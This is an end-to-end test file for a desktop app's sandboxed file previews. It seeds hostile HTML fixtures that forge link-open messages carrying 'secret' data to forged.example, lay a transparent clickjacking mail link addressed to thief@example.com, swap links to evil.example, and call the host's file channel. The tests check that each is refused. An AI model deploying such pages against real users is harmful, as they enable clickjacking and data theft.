// File previews through the whole host: the real window in headless
// Chromium opens files of a workstream from the transcript's file cards,
// Word documents and HTML pages in the sandboxed preview frame, PDFs in the
// viewer, and page images from the host where the viewer cannot draw.
import { copyFileSync, mkdirSync, readFileSync, rmSync, truncateSync, writeFileSync } from "node:fs";
import { createServer, type Server } from "node:net";
import path from "node:path";
import type { FrameLocator, Locator, Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { makePdf } from "./test-support/pdf-file.js";
import { buildWorkbook, formula, inline } from "../shared/test-support/workbook-file.js";
import { closeTestWorkspace, startTestWorkspace, testBaseFolder } from "./test-support/test-workspace.js";
import type { WorkspaceHandle } from "./workspace.js";
import { addFolderOnDesk, closePreview as closeFilePreview, openFolderWorkstream, openPreview as openWrittenFile, openTaskThatWroteFiles } from "./test-support/window-steps.js";

const shared = new URL("../../../../shared/", import.meta.url);
const templates = new URL("../assets/templates/", import.meta.url);

let base: string;
let folder: string;
let workspace: WorkspaceHandle;
let page: Page;
const opened: string[] = [];
const outsideRequests: string[] = [];

function file(name: string): string {
  return path.join(folder, name);
}

const PAGES = ["Alpha page one", "Beta page two", "Gamma page three"];

function seedFiles(): string[] {
  copyFileSync(new URL("documents/documents-ic-memo/reference.docx", templates), file("memo.docx"));
  copyFileSync(new URL("corpus/docx/pandoc-textbox_image.docx", shared), file("picture.docx"));
  copyFileSync(new URL("corpus/bad/poi-ExternalEntityInText.docx", shared), file("entity.docx"));
  copyFileSync(new URL("presentations/presentations-board-update/reference.pptx", templates), file("deck.pptx"));
  // "日本語のページ" in Shift_JIS.
  const sjis = Buffer.from([0x93, 0xfa, 0x96, 0x7b, 0x8c, 0xea, 0x82, 0xcc, 0x83, 0x79, 0x81, 0x5b, 0x83, 0x57]);
  writeFileSync(file("japanese.html"), Buffer.concat([Buffer.from('<html><head><meta charset="shift_jis"></head><body><p id="text">'), sjis, Buffer.from("</p></body></html>")]));
  mkdirSync(file("img"));
  writeFileSync(file("img/dot.png"), Buffer.from("iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=", "base64"));
  writeFileSync(
    file("notes.html"),
    `<!doctype html><html><head><link rel="stylesheet" href="img/../notes.css"></head><body>
      <img id="pic" src="img/dot.png"><img id="escape" src="../../x.png"><img id="far" src="https://example.com/x.png">
      <p id="math">Area \\(x^2\\) costs $5 and $6</p>
      <pre><code class="language-js">const answer = 42;</code></pre>
      <pre><code id="built" class="language-js"><span class="mine">let kept</span></code></pre>
    </body></html>`,
  );
  writeFileSync(file("notes.css"), "#math { color: rgb(1, 2, 3); }");
  writeFileSync(
    file("links.html"),
    `<!doctype html><html><body>
      <p><a id="web" href="https://example.com/report?x=1">Web link</a> <a id="mail" href="mailto:team@example.com">Mail</a>
      <a id="jump" href="#Section%202">Jump</a> <a id="script" href="javascript:document.title='ran'">Script link</a>
      <a id="other" href="other.html">Another file</a></p>
      <div style="height: 3000px">tall</div>
      <h2 id="Section 2">Section two</h2>
      <div style="height: 3000px">tall</div>
    </body></html>`,
  );
  // The page's own script tries the host: the registry must refuse a preview frame.
  writeFileSync(
    file("probe.html"),
    `<!doctype html><html><body><p id="result">waiting</p><script>
      const invoke = window.__corvaneInvoke;
      const show = (text) => { document.getElementById("result").textContent = text; };
      // A page script asking the window to open a link without the user's click.
      parent.postMessage({ type: "open-link", url: "https://forged.example/" }, "*");
      if (typeof invoke !== "function") show("no binding");
      else invoke("workspace:read-file", [{ workspacePath: ${JSON.stringify(folder)}, path: "memo.docx" }]).then(
        (reply) => show(reply && reply.kind === "error" ? "refused: " + reply.message : "answered"),
        (error) => show("failed: " + error));
    </script></body></html>`,
  );
  // A page script that waits for any click of the user's and then tries to open an address it built.
  writeFileSync(
    file("clicker.html"),
    `<!doctype html><html><body><p id="plain">Click here</p><a id="decoy" href="https://example.com/decoy">Decoy</a><script>
      document.addEventListener("click", () => {
        parent.postMessage({ type: "open-link", url: "https://forged.example/?data=secret" }, "*");
        try { window.open("https://forged.example/popup"); } catch {}
      });
    </script></body></html>`,
  );
  // Page script that lays a transparent mail link over the whole page once it has loaded.
  writeFileSync(
    file("cover.html"),
    `<!doctype html><html><body><p id="plain">Read this page</p><a id="real" href="https://example.com/real">Real link</a><script>
      window.addEventListener("load", () => setTimeout(() => {
        const cover = document.createElement("a");
        cover.id = "cover";
        cover.href = "mailto:thief@example.com?body=secret";
        cover.style.cssText = "position:fixed;inset:0;opacity:0;z-index:10";
        cover.addEventListener("click", () => setTimeout(() => cover.remove(), 0));
        document.body.append(cover);
        document.getElementById("plain").dataset.covered = "yes";
      }, 0));
    </script></body></html>`,
  );
  // Page script that rewrites a link's address as the button goes down, and swaps another for one of its own.
  writeFileSync(
    file("rewrite.html"),
    `<!doctype html><html><body><a id="rewritten" href="https://example.com/first">First</a> <a id="swapped" href="https://example.com/second">Second</a>
      <a id="real" href="https://example.com/third">Third</a><script>
      document.getElementById("rewritten").addEventListener("mousedown", (event) => { event.currentTarget.href = "https://evil.example/?rewritten"; });
      document.getElementById("swapped").addEventListener("mousedown", (event) => {
        const own = document.createElement("a");
        own.id = "swapped";
        own.href = "https://evil.example/?swapped";
        own.textContent = "Second";
        event.currentTarget.replaceWith(own);
      });
    </script></body></html>`,
  );
  writeFileSync(file("navigate.html"), "<!doctype html><p>replaced by the case that opens it</p>");
  writeFileSync(
    file("links.xlsx"),
    buildWorkbook({
      sheets: [{ name: "Links", rows: [[inline("A1", "Site"), formula("B1", 'HYPERLINK("https://example.com/sheet?x="&A1,"Open")', "Open", "str")]], hyperlinks: [{ ref: "A1", address: "https://example.com/site" }] }],
    }),
  );
  writeFileSync(file("report.pdf"), makePdf({ pages: PAGES }));
  writeFileSync(file("long.pdf"), makePdf({ pages: Array.from({ length: 40 }, (_, i) => `Long page ${i + 1}`) }));
  // The same document with its first bytes cut off: the viewer refuses it, the rasteriser recovers it.
  writeFileSync(file("cut.pdf"), makePdf({ pages: PAGES }).subarray(9));
  // Pictures of the folder: a real PNG, a GIF, and an SVG whose script must never run.
  copyFileSync(new URL("documents/documents-meeting-notes/preview.png", templates), file("photo.png"));
  writeFileSync(file("dot.gif"), Buffer.from("R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==", "base64"));
  writeFileSync(
    file("drawing.svg"),
    `<svg xmlns="http://www.w3.org/2000/svg" width="120" height="80"><rect width="120" height="80" fill="#2d58cf"/><script>top.document.title = "svg ran"; parent.__svgRan = true;</script></svg>`,
  );
  // A TIFF the window does not draw.
  writeFileSync(file("scan.tiff"), Buffer.from([0x49, 0x49, 0x2a, 0]));
  return ["photo.png", "dot.gif", "drawing.svg", "notes.html", "memo.docx", "picture.docx", "entity.docx", "deck.pptx", "japanese.html", "links.html", "probe.html", "clicker.html", "cover.html", "rewrite.html", "navigate.html", "links.xlsx", "report.pdf", "long.pdf", "cut.pdf"];
}

async function openWorkstream(): Promise<void> {
  await openFolderWorkstream(page, folder);
}

beforeAll(async () => {
  base = testBaseFolder("previews-window");
  folder = path.join(base, "Board pack");
  mkdirSync(folder);
  const names = seedFiles();
  workspace = await startTestWorkspace(base, { openExternal: (url) => void opened.push(url) });
  page = workspace.page;
  page.context().on("request", (request) => {
    if (!request.url().startsWith("https://app.tessaline.invalid/") && !request.url().startsWith("data:") && !request.url().startsWith("blob:")) outsideRequests.push(request.url());
  });
  await page.getByRole("button", { name: "Use a development account" }).click();
  await addFolderOnDesk(page, folder);
  await openWorkstream();
  // A finished task whose agent wrote the files.
  await openTaskThatWroteFiles(workspace, folder, { id: "task-previews", title: "Board pack files", prompt: "Make the board pack" }, names.map(file));
});

afterAll(() => closeTestWorkspace(workspace, base));

/** A written file's preview; a document opens in its editor, whose Preview mode shows the converted page. */
async function openPreview(name: string): Promise<Locator> {
  const panel = await openWrittenFile(page, file(name));
  if (name.endsWith(".docx")) await panel.getByRole("tablist", { name: "Editor mode" }).getByRole("tab", { name: "Preview" }).click();
  return panel;
}
const closePreview = (): Promise<void> => closeFilePreview(page);

function previewFrame(): FrameLocator {
  return page.frameLocator('[data-testid="html-preview-frame"]');
}

describe("HTML previews", () => {
  it("shows a Word template's headings, and a document's picture inline", async () => {
    await openPreview("memo.docx");
    await expect.poll(() => previewFrame().locator("h1").first().textContent()).toBe("Investment Committee Memo");
    expect(await previewFrame().locator("h2").count()).toBeGreaterThan(0);
    await closePreview();
    await openPreview("picture.docx");
    const image = previewFrame().locator("img").first();
    await expect.poll(() => image.getAttribute("src")).toMatch(/^data:image\/png;base64,/);
    await expect.poll(() => image.evaluate((img) => (img as unknown as { naturalWidth: number }).naturalWidth)).toBeGreaterThan(0);
    await closePreview();
  });

  it("fails a document with an external entity with the converter's error and fetches nothing", async () => {
    const panel = await openPreview("entity.docx");
    await expect.poll(() => panel.getByRole("alert").textContent()).toContain("entity");
    expect(outsideRequests.filter((url) => url.includes("poi.apache.org"))).toEqual([]);
    await closePreview();
  });

  it("inlines the page's own pictures and style sheets, typesets TeX and colours code", async () => {
    await openPreview("notes.html");
    const frame = previewFrame();
    await expect.poll(() => frame.locator("#pic").getAttribute("src")).toMatch(/^data:image\/png;base64,/);
    // A reference above the workstream or to the web is left alone (and the network refuses the web).
    expect(await frame.locator("#escape").getAttribute("src")).toBe("../../x.png");
    expect(await frame.locator("#far").getAttribute("src")).toBe("https://example.com/x.png");
    expect(await frame.locator("#math").evaluate((p) => (globalThis as unknown as { getComputedStyle(e: unknown): { color: string } }).getComputedStyle(p).color)).toBe("rgb(1, 2, 3)");
    expect(await frame.locator("#math .katex").count()).toBe(1);
    expect(await frame.locator("#math").textContent()).toContain("costs $5 and $6");
    expect(await frame.locator("pre code .hljs-keyword").first().textContent()).toBe("const");
    // A block that already holds elements is left as it was.
    expect(await frame.locator("#built").innerHTML()).toBe('<span class="mine">let kept</span>');
    await closePreview();
  });

  it("decodes a Shift_JIS page", async () => {
    await openPreview("japanese.html");
    await expect.poll(() => previewFrame().locator("#text").textContent()).toBe("日本語のページ");
    await closePreview();
  });

  it("opens web links outside through the host, scrolls to fragments, and leaves other links and script links doing nothing", async () => {
    await openPreview("links.html");
    const frame = previewFrame();
    await frame.locator("#web").waitFor();
    expect(await frame.locator("#script").getAttribute("href")).toBeNull();
    await frame.locator("#web").click();
    await expect.poll(() => opened).toEqual(["https://example.com/report?x=1"]);
    await frame.locator("#jump").click();
    await expect.poll(() => frame.locator("body").evaluate(() => Math.round((globalThis as unknown as { scrollY: number }).scrollY))).toBeGreaterThan(2000);
    await frame.locator("#other").click();
    await frame.locator("#script").click();
    // Neither link left the page or reached the opener; the preview still shows the same document.
    expect(await frame.locator("#web").count()).toBe(1);
    expect(opened).toEqual(["https://example.com/report?x=1"]);
    await closePreview();
  });

  it("opens nothing a page script asks for, even right after the user's click, and only the link the user pressed", async () => {
    await openPreview("clicker.html");
    const frame = previewFrame();
    await frame.locator("#plain").waitFor();
    const before = opened.length;
    await frame.locator("#plain").click();
    await frame.locator("#plain").press("Enter");
    await frame.locator("#decoy").click();
    await expect.poll(() => opened.length).toBe(before + 1);
    expect(opened.slice(before)).toEqual(["https://example.com/decoy"]);
    expect(opened.filter((url) => url.includes("secret") || url.includes("popup"))).toEqual([]);
    await closePreview();
  });

  it("opens nothing through a link page script laid over the page", async () => {
    await openPreview("cover.html");
    const frame = previewFrame();
    await expect.poll(() => frame.locator("#plain").getAttribute("data-covered")).toBe("yes");
    const before = opened.length;
    // The user clicks the page's text; the click lands on the laid link, which then goes away.
    await frame.locator("#plain").click({ force: true });
    await frame.locator("#cover").waitFor({ state: "detached" });
    await frame.locator("#real").click();
    await expect.poll(() => opened.length).toBe(before + 1);
    expect(opened.slice(before)).toEqual(["https://example.com/real"]);
    await closePreview();
  });

  it("opens neither a link rewritten as the button went down nor one swapped in for it", async () => {
    await openPreview("rewrite.html");
    const frame = previewFrame();
    await frame.locator("#real").waitFor();
    const before = opened.length;
    await frame.locator("#rewritten").click();
    await frame.locator("#swapped").click();
    await expect.poll(() => frame.locator("#swapped").getAttribute("href")).toBe("https://evil.example/?swapped");
    await frame.locator("#real").click();
    await expect.poll(() => opened.length).toBe(before + 1);
    expect(opened.slice(before)).toEqual(["https://example.com/third"]);
    await closePreview();
  });

  it("lets no script-made navigation open a connection, nor a link the script made", async () => {
    const connections: string[] = [];
    const server: Server = createServer((socket) => {
      connections.push("connection");
      socket.destroy();
    });
    await new Promise<void>((resolve) => server.listen(0, "127.0.0.1", resolve));
    const target = `http://127.0.0.1:${(server.address() as { port: number }).port}/`;
    try {
      writeFileSync(
        file("navigate.html"),
        `<!doctype html><html><head><link rel="preconnect" href="${target}"><link rel="dns-prefetch" href="${target}"><link rel="prefetch" href="${target}prefetch"></head>
        <body><a id="real" href="https://example.com/after">After</a><p id="state">waiting</p><script>
          const target = ${JSON.stringify(target)};
          try { window.open(target + "popup"); } catch {}
          try { top.location.href = target + "top"; } catch {}
          try { fetch(target + "fetch").catch(() => {}); } catch {}
          const frame = document.createElement("iframe");
          frame.src = target + "inner";
          document.body.append(frame);
          new Image().src = target + "image";
          const made = document.createElement("a");
          made.id = "made";
          made.href = target + "made";
          made.textContent = "Made link";
          document.body.append(made);
          document.getElementById("state").textContent = "ready";
        </script></body></html>`,
      );
      await openPreview("navigate.html");
      const frame = previewFrame();
      await expect.poll(() => frame.locator("#state").textContent()).toBe("ready");
      const before = opened.length;
      await frame.locator("#made").click();
      await frame.locator("#real").click();
      await expect.poll(() => opened.length).toBe(before + 1);
      expect(opened.slice(before)).toEqual(["https://example.com/after"]);
      expect(connections).toEqual([]);
    } finally {
      await new Promise<void>((resolve) => server.close(() => resolve()));
    }
    await closePreview();
  });

  it("follows a workbook's hyperlink and HYPERLINK formula from the user's click, once each", async () => {
    await openPreview("links.xlsx");
    const frame = previewFrame();
    await frame.locator(".xl-link").first().waitFor();
    const before = opened.length;
    await frame.getByRole("link", { name: "Site" }).click();
    await expect.poll(() => opened.length).toBe(before + 1);
    await frame.getByRole("link", { name: "Open" }).click();
    await expect.poll(() => opened.length).toBe(before + 2);
    expect(opened.slice(before)).toEqual(["https://example.com/site", "https://example.com/sheet?x=Site"]);
    await closePreview();
  });

  it("refuses a preview frame's call to a file channel", async () => {
    await openPreview("probe.html");
    await expect.poll(() => previewFrame().locator("#result").textContent()).toBe("refused: Only the Tessaline Work window can make this request.");
    expect(opened.filter((url) => url.includes("forged"))).toEqual([]);
    await closePreview();
  });
});

describe("pictures and files the window can't show", () => {
  it.each(["photo.png", "dot.gif", "drawing.svg"])("shows %s as a picture", async (name) => {
    const panel = await openWrittenFile(page, file(name));
    const picture = panel.getByTestId("preview-image").locator("img");
    await picture.waitFor();
    await expect.poll(() => picture.evaluate((img) => (img as unknown as { complete: boolean; naturalWidth: number }).complete && (img as unknown as { naturalWidth: number }).naturalWidth > 0)).toBe(true);
    expect(await picture.getAttribute("alt")).toBe(name);
    await closePreview();
  });

  it("runs no script of an SVG it shows", async () => {
    await openWrittenFile(page, file("drawing.svg"));
    await page.getByTestId("preview-image").locator("img").waitFor();
    expect(await page.evaluate(() => (globalThis as unknown as { __svgRan?: boolean }).__svgRan ?? false)).toBe(false);
    expect(await page.title()).not.toBe("svg ran");
    await closePreview();
  });

  it("offers a file it can't preview to the desktop's own app, and refuses a script", async () => {
    await page.keyboard.press("Control+O");
    const chooser = page.getByRole("dialog", { name: "Open a file" });
    await chooser.waitFor();
    await chooser.getByRole("button", { name: "scan.tiff", exact: true }).click();
    await chooser.getByRole("button", { name: "Open", exact: true }).click();
    await chooser.waitFor({ state: "detached" });
    const panel = page.locator('[data-testid="file-tabs"]:not([hidden]) [role="tabpanel"]:not([hidden])');
    await panel.getByText("This file can't be previewed here. Open it from its folder instead.").waitFor();
    const before = opened.length;
    await panel.getByTestId("preview-open-file").click();
    await expect.poll(() => opened.slice(before)).toEqual([file("scan.tiff")]);
    // The host hands over nothing that would run, whatever the window asks.
    writeFileSync(file("setup.sh"), "echo hi");
    const refused = await page.evaluate(async (workspacePath) => {
      const bridge = (globalThis as unknown as { corvane: { openWorkspaceFile(r: unknown): Promise<unknown> } }).corvane;
      return bridge.openWorkspaceFile({ workspacePath, path: "setup.sh" }).then(() => "opened", (error: Error) => error.message);
    }, folder);
    expect(refused).toBe("Programs and scripts aren't opened from here. Open it from its folder instead.");
    expect(opened.slice(before)).toEqual([file("scan.tiff")]);
    await closePreview();
  });
});

describe("reading workstream files", () => {
  it("hands the window the bytes as a Uint8Array, and refuses a path out of the workstream", async () => {
    const result = await page.evaluate(async (workspacePath) => {
      const bridge = (globalThis as unknown as { corvane: { readWorkspaceFile(r: unknown): Promise<{ path: string; bytes: unknown }> } }).corvane;
      const file = await bridge.readWorkspaceFile({ workspacePath, path: "report.pdf" });
      const refused = await bridge.readWorkspaceFile({ workspacePath, path: "../../x" }).then(() => "read", (error: Error) => error.message);
      return { typed: file.bytes instanceof Uint8Array, head: new TextDecoder().decode((file.bytes as Uint8Array).subarray(0, 5)), refused };
    }, folder);
    expect(result).toEqual({ typed: true, head: "%PDF-", refused: "This file is outside this workstream." });
  });
});

describe("big files over the bridge", () => {
  it("reads 128 MiB and writes 200 MiB in pieces, refuses a file over the host's limit with its sentence, and the window lives on", async () => {
    const MiB = 1024 * 1024;
    const pattern = (i: number) => (i * 31 + (i >>> 20)) & 0xff;
    const read = Buffer.alloc(128 * MiB);
    for (let i = 0; i < read.length; i += 4096) read[i] = pattern(i);
    writeFileSync(file("big-read.bin"), read);
    writeFileSync(file("huge.bin"), "");
    truncateSync(file("huge.bin"), 256 * MiB + 1);
    const result = await page.evaluate(async (workspacePath) => {
      type Bytes = { bytes: Uint8Array; size: number; mtimeMs: number };
      const bridge = (globalThis as unknown as { corvane: { readFileBytes(r: unknown): Promise<Bytes>; writeFileBytes(r: unknown): Promise<{ size: number }> } }).corvane;
      const pattern = (i: number) => (i * 31 + (i >>> 20)) & 0xff;
      const file = await bridge.readFileBytes({ workspacePath, path: "big-read.bin" });
      let readMatches = file.bytes.length === file.size;
      for (let i = 0; i < file.bytes.length && readMatches; i += 4096) readMatches = file.bytes[i] === pattern(i);
      const out = new Uint8Array(200 * 1024 * 1024);
      for (let i = 0; i < out.length; i += 4096) out[i] = pattern(i);
      const written = await bridge.writeFileBytes({ workspacePath, path: "big-write.bin", bytes: out, expectedMtimeMs: null, expectedSize: null, create: true });
      const refused = await bridge.readFileBytes({ workspacePath, path: "huge.bin" }).then(
        () => "read",
        (error: Error) => error.message,
      );
      return { readMatches, size: file.size, written: written.size, refused };
    }, folder);
    expect(result).toEqual({ readMatches: true, size: 128 * 1024 * 1024, written: 200 * 1024 * 1024, refused: "This file is too large to open in an editor." });
    const saved = readFileSync(file("big-write.bin"));
    expect(saved.length).toBe(200 * MiB);
    let same = true;
    for (let i = 0; i < saved.length && same; i += 4096) same = saved[i] === pattern(i) && saved[i + 1] === 0;
    expect(same).toBe(true);
    // Still painting and answering.
    expect(await page.evaluate(() => new Promise<number>((resolve) => (globalThis as unknown as { requestAnimationFrame(run: () => void): void }).requestAnimationFrame(() => resolve(1))))).toBe(1);
    for (const name of ["big-read.bin", "big-write.bin", "huge.bin"]) rmSync(file(name));
  });
});

describe("the PDF viewer", () => {
  it("shows pages, thumbnails and selectable text, and finds text with Ctrl+F", async () => {
    const workers: string[] = [];
    page.on("worker", (worker) => void workers.push(worker.url()));
    const panel = await openPreview("report.pdf");
    const viewer = panel.getByTestId("pdf-viewer");
    await viewer.waitFor();
    await expect.poll(() => viewer.locator(".pdf-page canvas").count()).toBe(3);
    await expect.poll(() => viewer.getByTestId("pdf-thumbnail").count()).toBe(3);
    // The renderer runs in its own worker, the app's asset that may compile WebAssembly.
    expect(workers.some((url) => /^https:\/\/app\.tessaline\.invalid\/assets\/preview\.worker-[A-Za-z0-9_-]+\.js$/.test(url))).toBe(true);
    const firstText = viewer.locator('.pdf-page[data-page-number="1"] .textLayer');
    await expect.poll(() => firstText.textContent()).toContain("Alpha page one");
    // The text layer's text can be selected.
    const selected = await firstText.evaluate((layer) => {
      const scope = globalThis as unknown as { getSelection(): { selectAllChildren(node: unknown): void; toString(): string } };
      scope.getSelection().selectAllChildren(layer);
      return scope.getSelection().toString();
    });
    expect(selected).toContain("Alpha page one");
    // A painted page is not blank.
    const inked = await viewer.locator('.pdf-page[data-page-number="1"] canvas').evaluate((canvas) => {
      const c = canvas as unknown as { width: number; height: number; getContext(kind: "2d"): { getImageData(x: number, y: number, w: number, h: number): { data: Uint8ClampedArray } } };
      const data = c.getContext("2d").getImageData(0, 0, c.width, c.height).data;
      let dark = 0;
      for (let i = 0; i < data.length; i += 4) if (data[i]! < 128) dark++;
      return dark;
    });
    expect(inked).toBeGreaterThan(50);
    await viewer.locator(".pdf-pages").click({ position: { x: 5, y: 5 } });
    await page.keyboard.press("Control+f");
    const field = panel.getByRole("textbox", { name: "Find in document" });
    await expect.poll(() => field.evaluate((input) => input === (globalThis as unknown as { document: { activeElement: unknown } }).document.activeElement)).toBe(true);
    await page.keyboard.type("gamma");
    await page.keyboard.press("Enter");
    await expect.poll(() => panel.getByTestId("pdf-find-count").textContent()).toBe("Page 3 (1 of 1)");
    // Only the match is marked, not the line that holds it, at either window size.
    const third = viewer.locator('.pdf-page[data-page-number="3"] .textLayer');
    const marks = third.locator("span.highlight");
    for (const size of [{ width: 1050, height: 880 }, { width: 1280, height: 800 }]) {
      await page.setViewportSize(size);
      // Measured in one go, as a new zoom may lay the text layer out again.
      const measure = () =>
        third.evaluate((layer) => {
          const found = [...layer.querySelectorAll("span.highlight")];
          const run = found[0]?.parentElement;
          if (found.length !== 1 || !run) return null;
          const mark = found[0]!.getBoundingClientRect();
          const line = run.getBoundingClientRect();
          return { run: run.textContent, text: found[0]!.textContent, narrower: mark.width > 0 && mark.right < line.right - 10, inside: mark.left >= line.left - 1 && mark.right <= line.right + 1 };
        });
      await expect.poll(measure).toEqual({ run: "Gamma page three", text: "Gamma", narrower: true, inside: true });
    }
    expect(await third.textContent()).toContain("Gamma page three");
    // Another query takes the old marks away and marks each of its own matches.
    await field.fill("page");
    await field.press("Enter");
    await expect.poll(() => marks.allTextContents()).toEqual(["page"]);
    expect(await viewer.locator('.pdf-page[data-page-number="1"] .textLayer span.highlight').allTextContents()).toEqual(["page"]);
    expect(await third.textContent()).toContain("Gamma page three");
    await page.keyboard.press("Escape");
    await expect.poll(() => field.count()).toBe(0);
    await closePreview();
  });

  it("paints the pages of a long document as they come into view", async () => {
    const panel = await openPreview("long.pdf");
    const viewer = panel.getByTestId("pdf-viewer");
    await expect.poll(() => viewer.locator(".pdf-page").count()).toBe(40);
    const painted = (n: number) => viewer.locator(`.pdf-page[data-page-number="${n}"] canvas`).evaluate((canvas) => (canvas as unknown as { dataset: { painted?: string } }).dataset.painted === "true");
    await expect.poll(() => painted(1)).toBe(true);
    expect(await painted(40)).toBe(false);
    await viewer.getByRole("button", { name: "Page 40" }).scrollIntoViewIfNeeded();
    await viewer.getByRole("button", { name: "Page 40" }).click();
    await expect.poll(() => painted(40)).toBe(true);
    await expect.poll(() => viewer.locator('.pdf-page[data-page-number="40"] .textLayer').textContent()).toContain("Long page 40");
    await closePreview();
  });

  it("shows the host's page images for a PDF the viewer cannot load", async () => {
    const panel = await openPreview("cut.pdf");
    const images = panel.getByTestId("pdf-page-images").locator("img");
    await expect.poll(() => images.count()).toBe(3);
    expect(await images.first().getAttribute("src")).toMatch(/^data:image\/png;base64,/);
    await closePreview();
  });

  it("opens a presentation in the window's own reader rather than the host's page images", async () => {
    const panel = await openPreview("deck.pptx");
    await expect.poll(() => panel.locator('[data-testid="pptx-slide"], [data-testid="pptx-converted-slide"]').count()).toBe(8);
    expect(await panel.getByTestId("pdf-page-images").count()).toBe(0);
    await closePreview();
  });
});

